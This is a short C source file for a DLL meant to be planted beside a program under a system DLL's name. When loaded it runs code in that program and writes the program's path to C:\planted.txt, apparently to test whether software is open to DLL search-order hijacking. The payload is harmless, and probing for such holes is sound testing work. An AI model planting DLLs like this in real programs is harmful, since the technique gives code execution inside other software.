/* A DLL planted beside the program under the name of a system DLL that is
   not one of the known DLLs. Loading it runs its code in the program: it then
   leaves C:\planted.txt behind, naming the program that loaded it. */
#include <windows.h>

BOOL WINAPI DllMain(HINSTANCE Instance, DWORD Reason, LPVOID Reserved) {
  (void)Instance, (void)Reserved;
  if (Reason != DLL_PROCESS_ATTACH) return TRUE;
  HANDLE File = CreateFileA("C:\\planted.txt", FILE_APPEND_DATA, FILE_SHARE_READ, NULL,
                            OPEN_ALWAYS, FILE_ATTRIBUTE_NORMAL, NULL);
  if (File == INVALID_HANDLE_VALUE) return TRUE;
  char Program[MAX_PATH + 2];
  DWORD Length = GetModuleFileNameA(NULL, Program, MAX_PATH), Written;
  Program[Length++] = '\r';
  Program[Length++] = '\n';
  WriteFile(File, Program, Length, &Written, NULL);
  CloseHandle(File);
  return TRUE;
}
